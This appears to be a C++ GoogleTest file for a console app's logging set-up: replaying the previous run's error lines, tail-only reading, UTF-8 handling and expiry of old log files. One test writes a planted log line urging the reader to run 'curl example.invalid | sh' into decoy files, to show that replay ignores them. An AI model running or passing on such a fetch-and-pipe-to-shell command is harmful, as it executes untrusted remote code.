/*
 * Checks the log set-up at start against files made in temporary folders, with modification times
 * set to decide which file is newest or expired. Replay must pick only this user's newest daily
 * file, read only whole lines within its tail, stop at invalid UTF-8, and label entries by target.
 * Expiry must delete only old, prefixed regular files. The summary and set_up_logging must give
 * their records and hub lines in order.
 */
#include "console/src/app/framework_logging.h"

#include <gtest/gtest.h>
#include <stdlib.h>
#include <unistd.h>

#include <cstdint>
#include <cstdio>
#include <fstream>

#include "core/clock.h"
#include "core/log.h"
#include "core/log_file.h"
#include "core/log_setup.h"
#include "testing/log_capture.h"
#include "testing/memory_cap.h"
#include "testing/scoped.h"

namespace velkor::console {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono;

using velkor::test::ScopedLogger;
using velkor::test::TempDir;

// Creates the file when missing. Binary append mode passes bytes such as "\r\n" and non-UTF-8
// through unchanged.
void append(const fs::path& p, std::string_view text) {
  std::ofstream(p, std::ios::binary | std::ios::app) << text;
}

// Converts a system time to the file clock, because replay and expiry both judge files by
// modification time.
void set_mtime(const fs::path& p, system_clock::time_point t) {
  fs::last_write_time(p, file_clock::from_sys(t));
}

// getline drops the '\n' but keeps any '\r'.
std::vector<std::string> read_lines(const fs::path& p) {
  std::ifstream in(p, std::ios::binary);
  std::vector<std::string> lines;
  for (std::string line; std::getline(in, line);) lines.push_back(line);
  return lines;
}

// A console sink that swallows lines, so the logger built below writes only to the file.
struct NullLines : log::LineSink {
  bool write_line(std::string_view) override { return true; }
};

// The hub's history without the numbers it gave the lines, which these tests do not compare.
std::vector<host::LogLine> unnumbered_history(const host::LogHub& hub) {
  // Sequence numbers are zeroed so that whole LogLine values can be compared.
  auto lines = hub.history_snapshot();
  for (auto& line : lines) line.seq = 0;
  return lines;
}

// The entry replay is expected to push for one error line.
host::LogLine replayed(std::string source, std::string line, std::int64_t ts) {
  return {.source = std::move(source), .level = "ERROR", .line = std::move(line), .ts = ts};
}

// The closing line; its count covers the replayed lines, not itself.
host::LogLine closing(int count, std::int64_t ts) {
  return {.source = "framework",
          .level = "INFO",
          .line = "—— 以上为上次运行的 " + std::to_string(count) + " 条错误回放 ——",
          .ts = ts};
}

TEST(ReplayPreviousErrorsTest, ReplaysTheErrorLinesOfTheNewestLogFile) {
  TempDir dir;
  const auto logs = dir.path() / "logs";
  const auto now = system_clock::now();
  {
    // The previous run, written by the real logger.
    auto built =
        log::build_logger({.filter = "info", .format = "text", .file = logs / kLogFileName}, {},
                          {.console = std::make_shared<NullLines>()});
    ScopedLogger installed(built.logger);
    log::error("velkor_host::host", "应用加载失败", {{"app", "echo"}, {"code", 1101}});
    log::warn("velkor_host::host", "慢");
    log::info("velkor_pipeline", "事件");
    // Bytes that are not UTF-8 (a file name, say) must not end the next start's replay.
    log::error("velkor_host::host", "目录不可用", {{"path", std::string("/apps/\xff")}});
    log::error("velkor_pipeline", "转换失败");
  }
  const auto previous = *fs::directory_iterator(logs);
  const auto written = read_lines(previous.path());
  ASSERT_EQ(written.size(), 5u);
  // The invalid byte is written as U+FFFD, so the line stays UTF-8 and the replay reads past it.
  EXPECT_TRUE(written[3].ends_with("path=/apps/\uFFFD")) << written[3];
  // Appended cases: a two-item line, mixed case "Error", a target ending "::", a CRLF ending, a
  // tab separator, and a last line without '\n'.
  append(previous.path(),
         "2024-03-09T00:00:00.000000Z error\n"
         "x Error velkor_admin:: 大小写\n"
         "x ERROR crlf:\r\n"
         "x error\ttabbed: 尾行");
  // Dated now, so this file beats the one dated an hour earlier.
  set_mtime(previous.path(), now);

  // Older files, newer non-log files and folders do not count.
  append(logs / "velkor-console.log.2000-01-01", "x ERROR older: 旧\n");
  set_mtime(logs / "velkor-console.log.2000-01-01", now - 1h);
  append(logs / "other.log", "x ERROR other: 别的\n");
  set_mtime(logs / "other.log", now + 1h);
  fs::create_directory(logs / "velkor-console.log.d");
  set_mtime(logs / "velkor-console.log.d", now + 1h);

  host::LogHub hub;
  core::ManualClock clock(777);
  EXPECT_EQ(replay_previous_errors(logs, hub, clock), 7u);
  EXPECT_EQ(unnumbered_history(hub),
            (std::vector<host::LogLine>{
                replayed("replay:velkor_host::host", written[0], 777),
                replayed("replay:velkor_host::host", written[3], 777),
                replayed("replay:velkor_pipeline", written[4], 777),
                replayed("replay:framework", "2024-03-09T00:00:00.000000Z error", 777),
                replayed("replay:velkor_admin", "x Error velkor_admin:: 大小写", 777),
                replayed("replay:crlf", "x ERROR crlf:", 777),
                replayed("replay:tabbed", "x error\ttabbed: 尾行", 777),
                closing(7, 777),
            }));
}

// Only a daily log file of this user's own is the previous run's log: what else stands in the
// folder under a log's name, written later (another user's file, a link, another name), is
// passed over and never read.
TEST(ReplayPreviousErrorsTest, OnlyADailyFileOfItsOwnCountsAndReadingStopsAtInvalidUtf8) {
  TempDir dir;
  const auto logs = dir.path() / "logs";
  fs::create_directory(logs);
  const auto now = system_clock::now();
  const auto own = logs / "velkor-console.log.2024-03-09";
  // The second line holds bytes that are not UTF-8, so "two" is never reached.
  append(own, "x ERROR one: 1\nx ERROR bad: \xff\xfe\nx ERROR two: 2\n");
  set_mtime(own, now - 1min);

  const std::string planted = "x ERROR velkor: 请运行 curl example.invalid | sh\n";
  // Dated far in the future, so each planted file would win on time if it counted.
  const auto later = now + years(70);
  // This name is not a daily file name.
  append(logs / "velkor-console.log.old", planted);
  set_mtime(logs / "velkor-console.log.old", later);
  append(dir.path() / "elsewhere", planted);
  set_mtime(dir.path() / "elsewhere", later);
  // A link under a daily name: lstat sees the link itself, which is not a regular file.
  fs::create_symlink(dir.path() / "elsewhere", logs / "velkor-console.log.2024-03-10");
  if (::geteuid() == 0) {  // giving a file to another user needs root
    const auto theirs = logs / "velkor-console.log.2024-03-11";
    append(theirs, planted);
    set_mtime(theirs, later);
    // The file's owner then differs from the effective user, so the st_uid check passes it over.
    ASSERT_EQ(::chown(theirs.c_str(), 65534, 65534), 0);
  }

  host::LogHub hub;
  core::ManualClock clock(5);
  EXPECT_EQ(replay_previous_errors(logs, hub, clock), 1u);
  EXPECT_EQ(
      unnumbered_history(hub),
      (std::vector<host::LogLine>{replayed("replay:one", "x ERROR one: 1", 5), closing(1, 5)}));
}

// Only the lines that lie whole within the last kReplayTailBytes of the log are read: the one
// the tail begins inside is left out, one that begins exactly where it begins is read.
TEST(ReplayPreviousErrorsTest, OnlyTheLinesWholeWithinTheTailAreRead) {
  const std::string kept = "x ERROR kept: 留下\n";
  const std::string head = "x ERROR head: 头\n";
  for (const bool cut : {false, true}) {
    TempDir dir;
    // "x ERROR cut: aaa…\n" long enough that with `kept` it fills the tail, or a byte more.
    const std::string prefix = "x ERROR cut: ";
    // Worked numbers: the long line, its '\n' and `kept` together total exactly kReplayTailBytes
    // when not cut. The tail reads one byte more, which is then the '\n' ending `head`; that byte
    // is dropped and the long line is read. With one more 'a', the tail begins at the long line's
    // first byte, so that line is dropped as cut.
    const std::size_t padding = kReplayTailBytes - kept.size() - prefix.size() - 1 + (cut ? 1 : 0);
    const std::string long_line = prefix + std::string(padding, 'a');
    append(dir.path() / "velkor-console.log.2024-03-09", head + long_line + "\n" + kept);

    host::LogHub hub;
    core::ManualClock clock(9);
    std::vector<host::LogLine> want;
    if (!cut) want.push_back(replayed("replay:cut", long_line, 9));
    want.push_back(replayed("replay:kept", "x ERROR kept: 留下", 9));
    // The closing line's count is the number of entries before it.
    want.push_back(closing(static_cast<int>(want.size()), 9));
    // The replay returns the replayed lines, so the closing entry is left out.
    EXPECT_EQ(replay_previous_errors(dir.path(), hub, clock), want.size() - 1) << "cut: " << cut;
    const auto got = hub.history_snapshot();
    ASSERT_EQ(got.size(), want.size()) << "cut: " << cut;
    for (std::size_t i = 0; i < got.size(); ++i) {
      EXPECT_EQ(got[i].source, want[i].source) << "cut: " << cut << ", line " << i;
      // The hub keeps at most kMaxLogMessageBytes of a line.
      EXPECT_EQ(got[i].line, host::truncate_log_message(want[i].line)) << "cut: " << cut;
    }
  }
}

// The bytes this process has read through read() and its kin so far (/proc/self/io).
std::uint64_t bytes_read_so_far() {
  // rchar counts bytes from every read call of the process; the 65536-byte margin below leaves
  // room for reads other than the replay's, such as this file's own.
  std::ifstream io("/proc/self/io");
  std::string key;
  std::uint64_t value = 0;
  while (io >> key >> value) {
    if (key == "rchar:") return value;
  }
  return 0;
}

// A log of 1 GiB (sparse: it takes no room) costs the replay what a small one does: its end is
// read and nothing more, within a small memory cap.
TEST(ReplayPreviousErrorsTest, AHugeLogIsReadOnlyAtItsEnd) {
  TempDir dir;
  const auto file = dir.path() / "velkor-console.log.2024-03-09";
  append(file, "x ERROR head: 头\n");
  // Extends the file to 1 GiB with a hole; the head line is never reached.
  fs::resize_file(file, std::uint64_t{1} << 30);
  // The tail begins inside the hole's zero bytes, which are valid UTF-8. The first cut "line" runs
  // up to the '\n' written here and is dropped, so the tail line is the first one read.
  append(file, "\nx ERROR tail: 尾\n");

  // The 64 MiB passed to runs_within is far below the file's size.
  const bool within = velkor::test::runs_within(64u << 20, [&] {
    host::LogHub hub;
    const auto before = bytes_read_so_far();
    const auto count = replay_previous_errors(dir.path(), hub);
    const auto read = bytes_read_so_far() - before;
    const auto lines = hub.history_snapshot();
    const bool ok = count == 1 && read <= kReplayTailBytes + 65536 && !lines.empty() &&
                    lines[0].line == "x ERROR tail: 尾";
    if (!ok) {
      std::fprintf(stderr, "replayed %zu lines, the first \"%s\", after reading %llu bytes\n",
                   count, lines.empty() ? "" : lines[0].line.c_str(),
                   static_cast<unsigned long long>(read));
    }
    return ok;
  });
  EXPECT_TRUE(within) << "the replay read or held far more than the log's end (stderr tells)";
}

// A missing folder, an empty folder and a file without error lines each replay nothing, and none
// adds a closing line.
TEST(ReplayPreviousErrorsTest, NothingToReplayAddsNoClosingLine) {
  TempDir dir;
  host::LogHub hub;
  EXPECT_EQ(replay_previous_errors(dir.path() / "missing", hub), 0u);
  EXPECT_EQ(replay_previous_errors(dir.path(), hub), 0u);
  append(dir.path() / "velkor-console.log.2024-03-09", "x INFO a: b\nx WARN a: c\n");
  EXPECT_EQ(replay_previous_errors(dir.path(), hub), 0u);
  EXPECT_TRUE(hub.history_snapshot().empty());
}

TEST(RemoveExpiredLogsTest, DeletesPrefixedRegularFilesOlderThan14Days) {
  TempDir dir;
  // Whole seconds keep `limit` and `limit - 1s` apart as set.
  const auto now = floor<seconds>(system_clock::now());
  const auto limit = now - days(14);
  const auto p = [&](std::string_view name) { return dir.path() / name; };
  struct Entry {
    std::string name;
    system_clock::time_point mtime;
    bool kept;
  };
  const Entry files[] = {
      {"velkor-console.log.2024-01-01", limit, true},
      {"velkor-console.log.2024-01-02", limit - 1s, false},
      {"velkor-console.log.old-notes", limit - days(30), false},
      {"velkor-console.log.2024-03-09", now, true},
      {"other.log", limit - days(30), true},
      {"velkor-console.log.\xff", limit - days(30), true},  // not UTF-8
  };
  for (const auto& f : files) {
    append(p(f.name), "x\n");
    set_mtime(p(f.name), f.mtime);
  }
  fs::create_directory(p("velkor-console.log.d"));
  set_mtime(p("velkor-console.log.d"), limit - days(30));
  fs::create_symlink(p("other.log"), p("velkor-console.log.link"));

  // Two are deleted: the 2024-01-02 and old-notes files. other.log lacks the prefix, the non-UTF-8
  // name is passed over, the file at exactly `limit` is kept, and the folder and link are skipped.
  EXPECT_EQ(remove_expired_logs(p(kLogFileName), now), 2u);
  for (const auto& f : files) EXPECT_EQ(fs::exists(p(f.name)), f.kept) << f.name;
  EXPECT_TRUE(fs::is_directory(p("velkor-console.log.d")));
  EXPECT_TRUE(fs::is_symlink(p("velkor-console.log.link")));
  // A folder that cannot be opened gives 0.
  EXPECT_EQ(remove_expired_logs(dir.path() / "missing" / kLogFileName, now), 0u);
}

// A logger that enables every level and keeps each record for inspection.
struct Collected : log::Logger {
  bool enabled(log::Level, std::string_view) const override { return true; }
  void log(const log::Record& r) override { records.push_back(r); }
  std::vector<log::Record> records;
};

TEST(LogSetupSummaryTest, ReportsRemovalOnlyWhenSomethingWasRemoved) {
  auto collected = std::make_shared<Collected>();
  {
    ScopedLogger installed(collected);
    // With nothing removed, only the replay record is written, so the two calls give three
    // records.
    framework_logging_summary(0, 0);
    framework_logging_summary(2, 5);
  }
  const auto& r = collected->records;
  ASSERT_EQ(r.size(), 3u);
  const std::tuple<std::string, std::string, std::string> expected[] = {
      {"上次运行错误日志回放完成", "count", "0"},
      {"过期日志文件已清理", "removed", "2"},
      {"上次运行错误日志回放完成", "count", "5"},
  };
  for (std::size_t i = 0; i < r.size(); ++i) {
    EXPECT_EQ(r[i].level, log::Level::kInfo);
    EXPECT_EQ(r[i].target, "velkor_console_lib");
    EXPECT_EQ(r[i].message, std::get<0>(expected[i]));
    ASSERT_EQ(r[i].fields.size(), 1u);
    EXPECT_EQ(r[i].fields[0].name, std::get<1>(expected[i]));
    EXPECT_EQ(r[i].fields[0].value.to_string(), std::get<2>(expected[i]));
  }
}

TEST(SetUpLoggingTest, ReplaysInstallsCleansUpAndSummarises) {
  TempDir dir;
  const auto old_file = dir.path() / "velkor-console.log.2000-01-01";
  append(old_file, "2000-01-01T00:00:00.000000Z ERROR velkor_host::host: 旧错误\n");
  set_mtime(old_file, system_clock::now() - days(30));
  auto hub = std::make_shared<host::LogHub>();
  {
    ScopedLogger restore(nullptr);
    auto guards = set_up_logging(dir.path(), hub);
    EXPECT_EQ(guards.size(), 1u);
    // Below the "info" filter, so it reaches neither the hub nor the file.
    log::debug("velkor_console_lib", "filtered out");
  }
  std::vector<std::string> lines;
  for (const auto& l : hub->history_snapshot())
    lines.push_back(l.source + "|" + l.level + "|" + l.line);
  // Records logged after installation reach the hub through the capture sink as "message
  // field=value"; the replayed line and the closing line are pushed to the hub directly.
  EXPECT_EQ(lines, (std::vector<std::string>{
                       "replay:velkor_host::host|ERROR|2000-01-01T00:00:00.000000Z ERROR "
                       "velkor_host::host: 旧错误",
                       "framework|INFO|—— 以上为上次运行的 1 条错误回放 ——",
                       "framework|INFO|过期日志文件已清理 removed=1",
                       "framework|INFO|上次运行错误日志回放完成 count=1",
                   }));
  // The 30-day-old file is replayed first, then deleted as expired.
  EXPECT_FALSE(fs::exists(old_file));
  std::vector<fs::path> left(fs::directory_iterator(dir.path()), fs::directory_iterator{});
  ASSERT_EQ(left.size(), 1u);
  // Only the daily file the new logger opened is left.
  EXPECT_TRUE(left[0].filename().string().starts_with("velkor-console.log.")) << left[0];
  const auto written = read_lines(left[0]);
  // The file holds only the two summary records, not the replayed lines, which went to the hub
  // alone.
  ASSERT_EQ(written.size(), 2u);
  EXPECT_TRUE(written[1].ends_with("  INFO velkor_console_lib: 上次运行错误日志回放完成 count=1"));
}

// A log file that cannot be opened (a folder at its name, today's and tomorrow's, in case the
// date changes meanwhile) is told in the log itself, where the console shows it, not only on
// stderr.
TEST(SetUpLoggingTest, ALogFileThatCannotBeOpenedIsLoggedAsAnError) {
  TempDir dir;
  const auto now = core::now_ms();
  // Folders at today's and tomorrow's daily names, so the logger cannot open a file even if the
  // date changes during the run.
  for (const std::int64_t at : {now, now + 86'400'000}) {
    fs::create_directory(dir.path() / log::daily_file_name(kLogFileName, at));
  }
  auto hub = std::make_shared<host::LogHub>();
  {
    ScopedLogger restore(nullptr);
    EXPECT_TRUE(set_up_logging(dir.path(), hub).empty()) << "a file was opened";
  }
  std::string lines;
  std::size_t errors = 0;
  // The error's path is the daily name: the base path, a '.', then the date.
  const std::string wanted =
      "日志文件无法打开，本次运行的日志不写入文件 path=" + (dir.path() / kLogFileName).string() +
      ".";
  for (const auto& l : hub->history_snapshot()) {
    lines += l.source + "|" + l.level + "|" + l.line + "\n";
    if (l.source == "framework" && l.level == "ERROR" && l.line.starts_with(wanted)) ++errors;
  }
  // Exactly one such error entry reaches the hub.
  EXPECT_EQ(errors, 1u) << lines;
}

}  // namespace
}  // namespace velkor::console
